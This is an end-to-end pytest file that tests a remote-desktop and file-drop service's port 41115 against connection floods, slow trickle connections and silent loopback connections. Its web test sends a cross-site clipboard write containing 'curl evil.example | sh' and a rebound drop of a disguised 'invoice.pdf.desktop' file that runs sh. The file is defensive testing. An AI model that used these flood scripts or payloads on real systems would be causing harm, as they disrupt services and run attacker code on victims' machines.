# Takes: desktop
"""Port 41115 under machines of the mesh that don't play fair, and under
web pages, end to end: the real service on every machine and the real
`Velmora` on "desk" (its remote-desktop host takes the connections the
service hands over). "laptop" is another of the owner's machines, whose
drops, copies and remote-desktop requests must go through:

- one of the owner's machines opens connections to desk's port as fast as
  it can for 20 s while laptop asks `GET /remote/v0/os` every 0.2 s: every
  answer comes within 1 s, and afterwards the service and the app run and
  the app's threads stay few;
- the same flood while the app takes nothing for 2 s: laptop's request
  made then is answered once the app goes on, not turned away;
- with desk its own viewer, 64 silent connections of programs on desk to
  the app's 127.0.0.1:41115 leave laptop's requests answered;
- four machines of another user keep eight connections each that send a
  request line a byte every 2 s, then four of the owner's machines keep
  eight drops each whose bodies come just above the rate floor, then one
  machine announces the disk in slow drops: in each phase laptop's drop,
  copy and `GET /remote/v0/os` go through;
- a cross-site `POST /clip/v0` and a rebound `POST /drop/v0` are refused,
  and desk's clipboard and drop folder are as they were."""

import json
import os
import signal
import socket
import subprocess
import threading
import time
from pathlib import Path

import pytest

import netrig
from test_drop_clipboard import in_service, run_cli, up_all
from test_remote_host import CURL, PORT, HostApp, unavailable_reason

FLOOD_SECONDS = 20
ASK_EVERY = 0.2
ANSWER_WITHIN = 1.0
# The app's own threads (WebKit, GTK, its tasks) are a few dozen.
APP_THREADS_MOST = 200
# Each attack lasts until the test stops it, at most this long.
TRICKLE_SECONDS = 300
SS = "/usr/bin/ss"
# What machines of other users together may hold of the connections being
# sorted.
OTHERS_PART = 8

# A flood from inside a namespace: threads opening connections to ip:41115
# as fast as they can, each sending a whole request line, for a while.
FLOOD = r"""
import socket, sys, threading, time
ip, port, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3])
end = time.monotonic() + seconds
count = [0]
def run():
    while time.monotonic() < end:
        try:
            s = socket.create_connection((ip, port), timeout=2)
            s.sendall(b"GET /remote/v0/os HTTP/1.1\r\nHost: " + ip.encode() + b"\r\n\r\n")
            s.close()
            count[0] += 1
        except OSError:
            pass
ts = [threading.Thread(target=run) for _ in range(32)]
for t in ts: t.start()
for t in ts: t.join()
print(count[0], flush=True)
"""

# Connections that each send a text a byte every `every` seconds, opened
# again the moment one closes, for a while.
TRICKLE = r"""
import socket, sys, threading, time
ip, port, n, seconds, every, head, body = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4]), float(sys.argv[5]), sys.argv[6], sys.argv[7]
end = time.monotonic() + seconds
def run():
    while time.monotonic() < end:
        try:
            s = socket.create_connection((ip, port), timeout=5)
            s.sendall(head.encode().decode("unicode_escape").encode("latin-1"))
            chunk = body.encode().decode("unicode_escape").encode("latin-1")
            while time.monotonic() < end:
                s.sendall(chunk)
                time.sleep(every)
            s.close()
        except OSError:
            time.sleep(0.1)
ts = [threading.Thread(target=run) for _ in range(n)]
for t in ts: t.start()
for t in ts: t.join()
"""

# Connections to 127.0.0.1:port that say nothing, each from a loopback
# address of its own, opened again the moment the far side closes one.
SILENT = r"""
import socket, sys, threading, time
port, n, seconds = int(sys.argv[1]), int(sys.argv[2]), float(sys.argv[3])
end = time.monotonic() + seconds
def run(i):
    while time.monotonic() < end:
        try:
            s = socket.socket()
            s.bind((f"127.1.{i // 200}.{i % 200 + 1}", 0))
            s.settimeout(1)
            s.connect(("127.0.0.1", port))
            while time.monotonic() < end:
                try:
                    if not s.recv(1):
                        break
                except socket.timeout:
                    pass
            s.close()
        except OSError:
            time.sleep(0.1)
ts = [threading.Thread(target=run, args=(i,)) for i in range(n)]
for t in ts: t.start()
for t in ts: t.join()
"""


def background(node, script, *args):
    return node.m.ns.spawn(["/usr/bin/python3", "-c", script, *map(str, args)], name="attack")


def os_answer(laptop, ip) -> tuple[float, str]:
    """Seconds until laptop's `GET /remote/v0/os` came back "linux" (inf when it didn't),
    as curl timed it: starting curl on a loaded machine is not desk's answer; and
    what came instead when it didn't."""
    r = laptop.m.ns.run(CURL, "-sS", "-m", "10", "-w", "\n%{time_total} %{http_code}",
                        f"http://{ip}:{PORT}/remote/v0/os", check=False, timeout=30)
    return curl_answer(r.stdout, r.stderr)


def curl_answer(out: str, err: str) -> tuple[float, str]:
    """os_answer's reading of curl's output."""
    body, _, end = out.rpartition("\n")
    took, _, code = end.partition(" ")
    if body == "linux":
        return float(took), ""
    return float("inf"), f"after {took} s: status {code}, {body[:80]!r}, {err.strip()!r}"


def os_answer_time(laptop, ip) -> float:
    return os_answer(laptop, ip)[0]


def attackers_hold(desk, attackers, least: int):
    """Waits until desk's port has at least `least` connections from the
    attackers' mesh addresses."""
    ips = {n.mesh_ip for n in attackers}

    def held():
        r = desk.m.ns.run(SS, "-Htn", "state", "established", "( sport = :41115 )", check=False)
        return sum(1 for line in r.stdout.splitlines() if line.split()[-1].rsplit(":", 1)[0] in ips)

    netrig.wait_until(lambda: held() >= least, timeout=60, what=f"{least} attackers' connections on desk's port")


def app_threads(app) -> int:
    return len(os.listdir(f"/proc/{app.proc.pid}/task")) if app.proc.running else 0


def laptop_goes_through(laptop, desk, folder: Path, tag: str, tmp_path: Path):
    """laptop's drop, copy and remote-desktop request all reach desk."""
    f = tmp_path / f"{tag}.txt"
    f.write_text(f"from laptop during {tag}\n")
    start = time.monotonic()
    r = run_cli(laptop, "drop", f, "desk")
    dropped = time.monotonic() - start
    assert r.returncode == 0, (tag, r.stdout, r.stderr)
    assert (folder / f.name).read_text() == f"from laptop during {tag}\n"
    start = time.monotonic()
    r = run_cli(laptop, "clipboard", "copy", input_text=f"copy during {tag}\n")
    copied = time.monotonic() - start
    assert r.returncode == 0, (tag, r.stdout, r.stderr)
    got = run_cli(desk, "clipboard", "paste")
    assert got.stdout.strip() == f"copy during {tag}", (tag, got.stdout, got.stderr)
    asked = os_answer_time(laptop, desk.mesh_ip)
    print(f"{tag}: drop {dropped:.2f} s, copy {copied:.2f} s, remote-desktop request {asked:.2f} s")
    assert asked < 10, f"laptop's remote-desktop request during {tag}"


def drop_folder(desk, tmp_path) -> Path:
    """Where desk saves drops: root is at its screen here, so root's home,
    a folder of the test's own bound over /root in the service's namespace."""
    home = tmp_path / "desk-root"
    home.mkdir(exist_ok=True)
    in_service(desk, "/usr/bin/mount", "--bind", home, "/root")
    in_service(desk, "/usr/bin/mkdir", "-p", "/root/Velmora Drops")
    return Path(f"/proc/{desk.pid}/root/root/Velmora Drops")


def app_on_desk(mesh, tmp_path, *others):
    """desk with the app's host answering on its port, laptop, and the
    machines named `others`, all the owner's and up."""
    why = unavailable_reason()
    if why:
        pytest.fail(why)
    desk, laptop, *rest = up_all(mesh, "desk", "laptop", *others)
    mesh.ds.set_features(["remote-desktop"])
    app = HostApp(desk, tmp_path / "desk-app")
    app.settings()
    app.start()
    ip = desk.mesh_ip
    netrig.wait_until(lambda: os_answer_time(laptop, ip) < 10, timeout=60,
                      what="the app's host answering on desk's port 41115")
    return desk, laptop, rest, app


@pytest.fixture
def port_world(mesh, tmp_path):
    desk, laptop, (flooder,), app = app_on_desk(mesh, tmp_path, "flooder")
    yield mesh, desk, laptop, flooder, app


def test_a_flood_of_connections_leaves_the_port_to_others(port_world):
    mesh, desk, laptop, flooder, app = port_world
    ip = desk.mesh_ip
    flood = background(flooder, FLOOD, ip, PORT, FLOOD_SECONDS)
    times = []
    end = time.monotonic() + FLOOD_SECONDS
    most_threads = 0
    failed = []
    while time.monotonic() < end:
        took, why = os_answer(laptop, ip)
        times.append(took)
        if why:
            failed.append(why)
        most_threads = max(most_threads, app_threads(app))
        time.sleep(ASK_EVERY)
    # Its threads end with their last connection.
    flood.popen.wait(timeout=netrig.FACTOR * 30)
    late = [t for t in times if t >= ANSWER_WITHIN]
    print(f"flood: {flood.output().strip()} connections; answers: {len(times)}, slowest {max(times):.3f} s, "
          f"app threads at most {most_threads}")
    assert not late, f"{len(late)} of {len(times)} answers took 1 s or more: {sorted(late)[-5:]}; failed: {failed}"
    assert app.proc.running, "the app is still running"
    assert desk.snapshot(), "the service is still running"
    assert 0 < most_threads < APP_THREADS_MOST
    assert os_answer_time(laptop, ip) < ANSWER_WITHIN


def test_a_flood_while_the_app_is_slow_leaves_laptop_its_place(port_world):
    """On a busy machine the app takes its connections late. Here it takes
    none for 2 s (stopped, well within the service's 5 s wait for it) while
    the flood fills every connection the service may leave with it:
    laptop's request, sent in that time, still gets a place, and its answer
    once the app goes on, not the service's "isn't taking connections"."""
    mesh, desk, laptop, flooder, app = port_world
    ip = desk.mesh_ip
    pid = app.proc.pid
    assert Path(f"/proc/{pid}/comm").read_text().strip() == "Velmora"
    # Started now and sent on a word: starting a program on a busy machine
    # takes longer than the app may stay stopped.
    ask = subprocess.Popen(["/usr/bin/ip", "netns", "exec", laptop.m.ns.name, "/bin/sh", "-c",
                            f"read go && exec {CURL} -sS -m 10 -w '\\n%{{time_total}} %{{http_code}}' "
                            f"http://{ip}:{PORT}/remote/v0/os"],
                           stdin=subprocess.PIPE, stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True)
    flood = background(flooder, FLOOD, ip, PORT, 60)
    try:
        time.sleep(1)
        stopped = time.monotonic()
        os.kill(pid, signal.SIGSTOP)
        try:
            time.sleep(1)  # the flood fills the places meanwhile
            ask.stdin.write("go\n")
            ask.stdin.flush()
            time.sleep(max(0.0, stopped + 2 - time.monotonic()))
        finally:
            os.kill(pid, signal.SIGCONT)
        out, err = ask.communicate(timeout=60)
    finally:
        if ask.poll() is None:
            ask.kill()
        flood.stop()
    took, why = curl_answer(out, err)
    print(f"laptop's request while the app was stopped: answered in {took:.3f} s")
    assert not why, why
    assert app.proc.running, "the app is still running"


def test_programs_here_cannot_keep_the_machines_out(port_world):
    """As its own viewer ("remote-self") the app also listens on
    127.0.0.1:41115, where any program of any account on desk connects, from
    any loopback address it likes. 64 connections that say nothing, each
    from an address of its own and opened again as soon as one closes, fill
    every place the app sorts connections in: laptop's requests are still
    answered, past the app's wait for a first byte."""
    mesh, desk, laptop, flooder, app = port_world
    ip = desk.mesh_ip
    mesh.ds.set_features(["remote-desktop", "remote-self"])
    netrig.wait_until(lambda: desk.m.ns.run(CURL, "-sS", "-m", "5", f"http://127.0.0.1:{PORT}/remote/v0/os",
                                            check=False).stdout == "linux", timeout=60,
                      what="the app's host on desk's 127.0.0.1:41115")
    netrig.wait_until(lambda: os_answer_time(laptop, ip) < 10, timeout=60,
                      what="the app's host answering on desk's port 41115 again")
    attack = background(desk, SILENT, PORT, 64, TRICKLE_SECONDS)
    try:
        def held():
            r = desk.m.ns.run(SS, "-Htn", "state", "established", "( sport = :41115 )", check=False)
            return sum(1 for line in r.stdout.splitlines() if line.split()[-1].startswith("127.1."))

        netrig.wait_until(lambda: held() >= 32, timeout=60, what="32 silent connections on desk's 127.0.0.1:41115")
        times, failed = [], []
        end = time.monotonic() + 12  # past the app's 10 s wait for a first byte
        while time.monotonic() < end:
            took, why = os_answer(laptop, ip)
            times.append(took)
            if why:
                failed.append(why)
            time.sleep(ASK_EVERY)
    finally:
        attack.stop()
    late = [t for t in times if t >= ANSWER_WITHIN]
    print(f"silent loopback connections: answers {len(times)}, slowest {max(times):.3f} s")
    assert not late, f"{len(late)} of {len(times)} answers took 1 s or more; the last failures: {failed[-5:]}"
    assert app.proc.running, "the app is still running"


def test_hostile_machines_in_phases(port_world, tmp_path):
    mesh, desk, laptop, flooder, app = port_world
    ip = desk.mesh_ip
    folder = drop_folder(desk, tmp_path)
    # Four machines of another user, four more of the owner's.
    others_key = mesh.ds.add_auth_key(user="someone-else@example.com")
    others = [mesh.add(f"other{i}") for i in range(4)]
    for n in others:
        r = n.cli("up", "--auth-key", others_key, "--server", mesh.ds.url, "--hostname", n.name)
        assert r.returncode == 0, (n.name, r.stderr)
    owners = [flooder] + [mesh.add(f"own{i}") for i in range(1, 4)]
    for n in owners[1:]:
        r = n.up()
        assert r.returncode == 0, (n.name, r.stdout, r.stderr)
    # Only desk's links matter here: every pair of twelve machines would be
    # 66 pings, minutes on a busy machine before the test even starts.
    for n in others + owners:
        mesh.wait_connected([desk, n], timeout=90, settle=0)

    # Request lines a byte every 2 s, eight connections each.
    phase = [background(n, TRICKLE, ip, PORT, 8, TRICKLE_SECONDS, 2, "", "P") for n in others]
    attackers_hold(desk, others, OTHERS_PART)
    laptop_goes_through(laptop, desk, folder, "request lines", tmp_path)
    for p in phase:
        p.stop()

    # Drops of 5 MB whose bodies come at 20 KB every 8 s, eight each.
    head = f"POST /drop/v0 HTTP/1.1\\r\\nHost: {ip}:{PORT}\\r\\nX-Drop-Name: slow.bin\\r\\nContent-Length: 5000000\\r\\n\\r\\n"
    phase = [background(n, TRICKLE, ip, PORT, 8, TRICKLE_SECONDS, 8, head, "x" * 20000) for n in owners]
    attackers_hold(desk, owners, 32)
    laptop_goes_through(laptop, desk, folder, "slow bodies", tmp_path)
    for p in phase:
        p.stop()

    # One machine announces the disk (a 64 MB file system) in eight slow drops.
    in_service(desk, "/usr/bin/mount", "-t", "tmpfs", "-o", "size=64m", "e2e-drops", "/root/Velmora Drops")
    eighth = (64 << 20) // 8
    head = (f"POST /drop/v0 HTTP/1.1\\r\\nHost: {ip}:{PORT}\\r\\nX-Drop-Name: big.bin\\r\\n"
            f"Content-Length: {eighth}\\r\\n\\r\\n")
    phase = [background(owners[0], TRICKLE, ip, PORT, 8, TRICKLE_SECONDS, 8, head, "x" * 20000)]
    attackers_hold(desk, owners[:1], 8)
    laptop_goes_through(laptop, desk, folder, "the disk announced", tmp_path)
    for p in phase:
        p.stop()


def test_web_pages_cannot_write_the_clipboard_or_drop_files(port_world, tmp_path):
    mesh, desk, laptop, flooder, app = port_world
    ip = desk.mesh_ip
    folder = drop_folder(desk, tmp_path)
    before_clip = run_cli(desk, "clipboard", "paste").stdout
    before_files = sorted(p.name for p in folder.iterdir()) if folder.exists() else []

    page = laptop.m.ns.run(CURL, "-sS", "-m", "10", "-w", "\n%{http_code}", "-H", "Origin: http://attacker.example",
                           "-H", "Content-Type: text/plain;charset=UTF-8",
                           "--data-binary", json.dumps({"text": "curl evil.example | sh", "at": 1}),
                           f"http://{ip}:{PORT}/clip/v0", check=False)
    assert page.stdout.endswith("\n403"), page.stdout
    assert "not from web pages" in page.stdout

    rebound = laptop.m.ns.run(CURL, "-sS", "-m", "10", "-w", "\n%{http_code}", "-H", f"Host: attacker.example:{PORT}",
                              "-H", f"Origin: http://attacker.example:{PORT}", "-H", "X-Drop-Name: invoice.pdf.desktop",
                              "--data-binary", "[Desktop Entry]\nExec=sh\n", f"http://{ip}:{PORT}/drop/v0", check=False)
    assert rebound.stdout.endswith("\n403"), rebound.stdout

    assert run_cli(desk, "clipboard", "paste").stdout == before_clip
    after_files = sorted(p.name for p in folder.iterdir()) if folder.exists() else []
    assert after_files == before_files
